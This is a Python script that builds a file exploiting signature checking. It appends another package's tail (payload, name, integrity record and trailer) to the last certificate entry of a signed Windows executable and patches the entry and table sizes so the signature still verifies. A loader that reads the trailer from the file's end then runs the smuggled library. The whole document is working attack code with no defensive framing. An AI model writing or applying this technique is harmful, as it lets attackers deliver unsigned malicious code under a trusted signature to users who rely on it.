#!/usr/bin/env python3
"""Hides a second package's tail inside a signed package's certificate table.

The tail (compressed stream, name, integrity record and trailer) of OTHER
is appended to the last entry of SIGNED's certificate table, with its
offsets moved to where it now stands; the entry's length and the table's
size grow to match, so the signature still verifies, and the file's last
24 bytes are OTHER's trailer. A reader that takes a package's trailer from
the end of the file would run OTHER's library.

Usage: hide_package_tail.py SIGNED OTHER OUTPUT
"""
import struct
import sys


def main():
    signed = bytearray(open(sys.argv[1], "rb").read())
    other = open(sys.argv[2], "rb").read()
    pe = struct.unpack_from("<I", signed, 0x3C)[0]
    magic = struct.unpack_from("<H", signed, pe + 24)[0]
    entry = pe + 24 + (96 if magic == 0x10B else 112) + 8 * 4
    table, size = struct.unpack_from("<II", signed, entry)
    if table + size != len(signed):
        sys.exit("hide_package_tail: the table does not end the file")
    payload, payload_end, reserved, name = struct.unpack_from("<IIII", other, len(other) - 24)
    tail = bytearray(other[payload:])
    shift = len(signed) - payload
    struct.pack_into("<IIII", tail, len(tail) - 24, payload + shift, payload_end + shift, reserved,
                     name + shift if name else 0)
    # The table's last entry: walk the entries, each padded to 8 bytes.
    at = table
    last = at
    while at < table + size:
        last = at
        length = struct.unpack_from("<I", signed, at)[0]
        at += (length + 7) // 8 * 8
    length = struct.unpack_from("<I", signed, last)[0]
    struct.pack_into("<I", signed, last, length + (len(signed) - last - length) + len(tail))
    struct.pack_into("<I", signed, entry + 4, size + len(tail))
    open(sys.argv[3], "wb").write(signed + tail)


if __name__ == "__main__":
    main()
